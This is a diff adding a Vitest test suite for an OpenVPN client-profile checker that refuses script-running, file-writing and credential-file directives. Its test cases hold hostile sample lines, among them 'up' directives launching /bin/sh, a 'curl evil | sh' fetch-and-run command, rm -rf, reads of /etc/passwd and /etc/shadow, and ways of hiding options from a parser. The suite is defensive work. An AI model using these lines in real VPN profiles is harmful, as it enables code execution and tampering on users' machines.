@@ -1,0 +1,154 @@
+import { describe, expect, it } from 'vitest';
+import { checkProfile, describeRefusal } from './profile-check.js';
+import { readProfileOptions, tokenize } from './profile-lines.js';
+
+const CA = '<ca>\n-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n</ca>\n';
+const BASE = `client\ndev tun\nproto udp\nremote 198.18.2.1 1194\nnobind\n${CA}`;
+
+function refusedAs(text: string) {
+  const verdict = checkProfile(text);
+  return verdict.ok ? null : { directive: verdict.directive, line: verdict.line };
+}
+
+describe('checkProfile accepts', () => {
+  it.each([
+    ['a plain client profile with inline key material', BASE],
+    [
+      'inline cert, key, tls-crypt and auth-user-pass',
+      `${BASE}<cert>\nx\n</cert>\n<key>\nk\n</key>\n<tls-crypt>\nt\n</tls-crypt>\n<auth-user-pass>\nu\np\n</auth-user-pass>\n`,
+    ],
+    ['auth-user-pass without a file (asked over management)', `${BASE}auth-user-pass\n`],
+    ['commented-out forbidden lines', `${BASE}# up /bin/sh\n; down /bin/sh\n   #script-security 3\n`],
+    ['a forbidden word as an argument', `${BASE}verify-x509-name up name\nsetenv UV_UP up\n`],
+    ['an http proxy that asks over management', `${BASE}http-proxy 198.18.2.9 3128 auto\n`],
+    [
+      'a connection block of plain options',
+      `${BASE}<connection>\nremote 198.18.2.1 443\nproto tcp-client\n</connection>\n`,
+    ],
+    ['CRLF line ends and a byte-order mark', `\uFEFF${BASE.replaceAll('\n', '\r\n')}`],
+    ['an empty profile', ''],
+  ])('%s', (_, text) => {
+    expect(checkProfile(text)).toEqual({ ok: true });
+  });
+});
+
+describe('checkProfile refuses', () => {
+  it.each([
+    ['up', `${BASE}up /bin/sh\n`, 'up', 11],
+    ['down with leading spaces', `${BASE}   down "/bin/rm -rf"\n`, 'down', 11],
+    ['route-up', `route-up /x\n${BASE}`, 'route-up', 1],
+    ['route-pre-down', `${BASE}route-pre-down /x\n`, 'route-pre-down', 11],
+    ['ipchange', `${BASE}ipchange /x\n`, 'ipchange', 11],
+    ['learn-address', `${BASE}learn-address /x\n`, 'learn-address', 11],
+    ['client-connect', `${BASE}client-connect /x\n`, 'client-connect', 11],
+    ['tls-verify', `${BASE}tls-verify /x\n`, 'tls-verify', 11],
+    ['auth-user-pass-verify', `${BASE}auth-user-pass-verify /x via-env\n`, 'auth-user-pass-verify', 11],
+    ['iproute', `${BASE}iproute /tmp/fake-ip\n`, 'iproute', 11],
+    ['script-security', `${BASE}script-security 2\n`, 'script-security', 11],
+    ['plugin', `${BASE}plugin /lib/x.so\n`, 'plugin', 11],
+    ['engine', `${BASE}engine dynamic\n`, 'engine', 11],
+    ['providers', `${BASE}providers legacy /tmp/p\n`, 'providers', 11],
+    ['management', `${BASE}management 0.0.0.0 7505\n`, 'management', 11],
+    ['management-client-user', `${BASE}management-client-user root\n`, 'management-client-user', 11],
+    ['log', `${BASE}log /etc/passwd\n`, 'log', 11],
+    ['log-append', `${BASE}log-append /etc/passwd\n`, 'log-append', 11],
+    ['status', `${BASE}status /tmp/s 1\n`, 'status', 11],
+    ['writepid', `${BASE}writepid /etc/x\n`, 'writepid', 11],
+    ['cd', `${BASE}cd /etc\n`, 'cd', 11],
+    ['chroot', `${BASE}chroot /\n`, 'chroot', 11],
+    ['daemon', `${BASE}daemon\n`, 'daemon', 11],
+    ['config', `${BASE}config /etc/openvpn/other.conf\n`, 'config', 11],
+    ['replay-persist', `${BASE}replay-persist /tmp/r\n`, 'replay-persist', 11],
+    ['dev-node', `${BASE}dev-node /etc/shadow\n`, 'dev-node', 11],
+    ['ca as a file', `client\nca /etc/ssl/ca.pem\n`, 'ca', 2],
+    ['cert as a file', `client\ncert client.crt\n`, 'cert', 2],
+    ['key as a file', `client\nkey client.key\n`, 'key', 2],
+    ['tls-auth as a file', `client\ntls-auth ta.key 1\n`, 'tls-auth', 2],
+    ['tls-crypt as a file', `client\ntls-crypt tc.key\n`, 'tls-crypt', 2],
+    ['secret as a file', `secret static.key\n`, 'secret', 1],
+    ['auth-user-pass with a file', `${BASE}auth-user-pass /root/creds\n`, 'auth-user-pass', 11],
+    ['an http proxy credentials file', `${BASE}http-proxy 198.18.2.9 3128 /root/creds\n`, 'http-proxy', 11],
+    ['a socks proxy credentials file', `${BASE}socks-proxy 198.18.2.9 1080 /root/creds\n`, 'socks-proxy', 11],
+  ])('%s', (_, text, directive, line) => {
+    expect(refusedAs(text)).toEqual({ directive, line });
+  });
+
+  it.each([
+    ['a -- prefix', '--up /bin/sh\n', 'up'],
+    ['upper case', 'UP /bin/sh\n', 'up'],
+    ['a quoted option name', '"up" /bin/sh\n', 'up'],
+    ['a single-quoted option name', "'script-security' 2\n", 'script-security'],
+    ['an escaped option name', 'u\\p /bin/sh\n', 'up'],
+    ['a tab before it', '\tup /bin/sh\n', 'up'],
+    ['setenv opt', 'setenv opt up /bin/sh\n', 'up'],
+    ['setenv opt with dashes', 'setenv opt --plugin /x.so\n', 'plugin'],
+    ['an inline block of a program option', '<up>\n/bin/sh\n</up>\n', 'up'],
+    [
+      'a connection block',
+      '<connection>\nremote 198.18.2.1\nsocks-proxy h 1 /etc/creds\n</connection>\n',
+      'socks-proxy',
+    ],
+    ['a comment after an option', 'up /bin/sh # harmless?\n', 'up'],
+  ])('a forbidden option written with %s', (_, text, directive) => {
+    expect(refusedAs(text)?.directive).toBe(directive);
+  });
+
+  it('an option hidden after a close tag is not hidden: openvpn drops the rest of that line', () => {
+    expect(checkProfile(`${CA.replace('</ca>', '</ca> up /bin/sh')}`)).toEqual({ ok: true });
+  });
+
+  it('a line that openvpn would cut in two inside a block', () => {
+    // openvpn reads block lines in 255-byte chunks: a chunk starting "</ca>" closes the block early,
+    // and the next line becomes an option. The checker must read it the same way.
+    const long = 'A'.repeat(255);
+    const text = `<ca>\n${long}</ca>\nup /bin/sh\n`;
+    expect(refusedAs(text)).toEqual({ directive: 'up', line: 3 });
+  });
+
+  it.each([
+    ['an over-long line', `remote ${'a'.repeat(260)}\n`],
+    ['a NUL character', 'client\nremote x\0 up /bin/sh\n'],
+    ['an unclosed quote', 'remote "198.18.2.1\n'],
+    ['a block without its end', '<ca>\nMIIB\n'],
+  ])('%s, with a reason instead of a directive', (_, text) => {
+    const verdict = checkProfile(text);
+    expect(verdict.ok).toBe(false);
+    if (!verdict.ok) expect(verdict.directive).toBe('');
+  });
+});
+
+describe('describeRefusal', () => {
+  it('names the option and the line, not the option text', () => {
+    const verdict = checkProfile(`${BASE}up "/bin/sh -c 'curl evil | sh'"\n`);
+    if (verdict.ok) throw new Error('expected a refusal');
+    const message = describeRefusal(verdict);
+    expect(message).toBe('profile refused: line 11: "up" runs a program');
+    expect(message).not.toContain('curl');
+  });
+});
+
+describe('tokenize, as openvpn splits a line', () => {
+  it.each([
+    ['remote a 1194', ['remote', 'a', '1194']],
+    ['  remote\t"a b"  c', ['remote', 'a b', 'c']],
+    ["setenv x 'a\\b'", ['setenv', 'x', 'a\\b']],
+    ['setenv x "a\\"b"', ['setenv', 'x', 'a"b']],
+    ['remote a#b ;c', ['remote', 'a#b']],
+    ['remote a \\#b', ['remote', 'a']],
+    ['', []],
+  ])('%j', (line, tokens) => {
+    expect(tokenize(Buffer.from(line), 1)).toEqual(tokens);
+  });
+
+  it('reads inline blocks as one option with their text', () => {
+    expect(readProfileOptions(`client\n${CA}`)).toEqual([
+      { name: 'client', args: [], inline: false, line: 1 },
+      {
+        name: 'ca',
+        args: ['-----BEGIN CERTIFICATE-----\nMIIB\n-----END CERTIFICATE-----\n'],
+        inline: true,
+        line: 2,
+      },
+    ]);
+  });
+});
